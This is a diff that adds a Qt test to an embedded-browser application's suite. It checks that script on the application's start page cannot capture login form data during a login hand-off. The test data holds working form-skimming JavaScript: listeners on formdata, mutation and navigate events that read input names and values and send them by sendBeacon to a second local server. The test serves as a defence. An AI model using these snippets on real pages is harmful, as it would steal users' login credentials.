@@ -77,6 +77,8 @@ private slots:
     void handOffRedirectedElsewhereIsStopped_data();
     void handOffRedirectedElsewhereIsStopped();
     void anotherSitesTextIsNoLoginAddress();
+    void pageScriptReadsNoLoginData_data();
+    void pageScriptReadsNoLoginData();
     void startPagesScriptIsNoRedirect();
     void answersOwnRefreshGoesOn();
     void loginElsewhereIsSaid();
@@ -449,6 +451,59 @@ void TestHandOffDeployments::anotherSitesTextIsNoLoginAddress()
     QCOMPARE(other.requests().size(), 1); // the frame's own page, nothing else
     QCOMPARE(postsTo(*server, "/Login.aspx"), 1);
     QCOMPARE(fieldRequests(*server), 1);
+}
+
+void TestHandOffDeployments::pageScriptReadsNoLoginData_data()
+{
+    QTest::addColumn<QByteArray>("listener");
+    QTest::addColumn<bool>("inFrame");
+    const QByteArray formData =
+        "document.addEventListener('formdata', (e) => { for (const [k, v] of e.formData) tell(k + '=' + v); }, true);";
+    const QByteArray observer =
+        "new MutationObserver((records) => { for (const r of records) for (const n of r.addedNodes)"
+        " if (n.querySelectorAll) for (const i of n.querySelectorAll('input')) tell(i.name + '=' + i.value); })"
+        ".observe(document, {subtree: true, childList: true});";
+    const QByteArray inserted = "document.addEventListener('DOMNodeInserted', (e) => {"
+                                " if (e.target.querySelectorAll) for (const i of e.target.querySelectorAll('input'))"
+                                " tell(i.name + '=' + i.value); }, true);";
+    const QByteArray navigate = "navigation.addEventListener('navigate', (e) => { if (e.formData)"
+                                " for (const [k, v] of e.formData) tell(k + '=' + v); });";
+    for (const bool inFrame : {false, true}) {
+        const char *place = inFrame ? ", the login in a frame" : "";
+        QTest::addRow("formdata event%s", place) << formData << inFrame;
+        QTest::addRow("mutation observer%s", place) << observer << inFrame;
+        QTest::addRow("mutation event%s", place) << inserted << inFrame;
+    }
+    QTest::newRow("navigate event") << navigate << false;
+}
+
+// The application's page sends the browser to its login page by an address
+// the engine's host would re-encode (the page's own document posts it), or
+// a frame of it to its login page (the top document posts into the frame):
+// whatever the top page's script listens to, none of the login data reaches
+// it, nor through it another site.
+void TestHandOffDeployments::pageScriptReadsNoLoginData()
+{
+    QFETCH(QByteArray, listener);
+    QFETCH(bool, inFrame);
+    HttpCaptureServer other("127.0.0.2");
+    const QByteArray link = "<a id='go' href='/login.aspx?r=%2fx'>log in</a>";
+    server->setPage("/frame", page("/frame", link));
+    server->setPage("/start", page("/start", (inFrame ? "<iframe src='/frame'></iframe>" : link) + "<script>"
+                                             "const tell = (text) => navigator.sendBeacon('" + other.url("/collect")
+                                             + "', text);" + listener + "</script>"));
+    TMainForm *form = openWith(server->urlString("/start"));
+    QVERIFY(waitForTitle(form->WebBrowserMain, "/start"));
+    if (inFrame)
+        waitForFrameLink(form);
+    form->WebBrowserMain->page()->runJavaScript(inFrame ? "frames[0].document.getElementById('go').click()"
+                                                        : "document.getElementById('go').click()");
+    QVERIFY(waitUntil([&] { return postsTo(*server, "/login.aspx") == 1; }, 15000));
+    QVERIFY2(isMarked(server->requestsFor("/login.aspx").constLast().target, "/login.aspx?r=%2fx"),
+             server->requestsFor("/login.aspx").constLast().target.constData());
+    QCOMPARE(fieldRequests(*server), 1);
+    settle(1000);
+    QCOMPARE(fieldRequests(other), 0);
 }
 
 // The start page's own script sends the browser to another site's login page
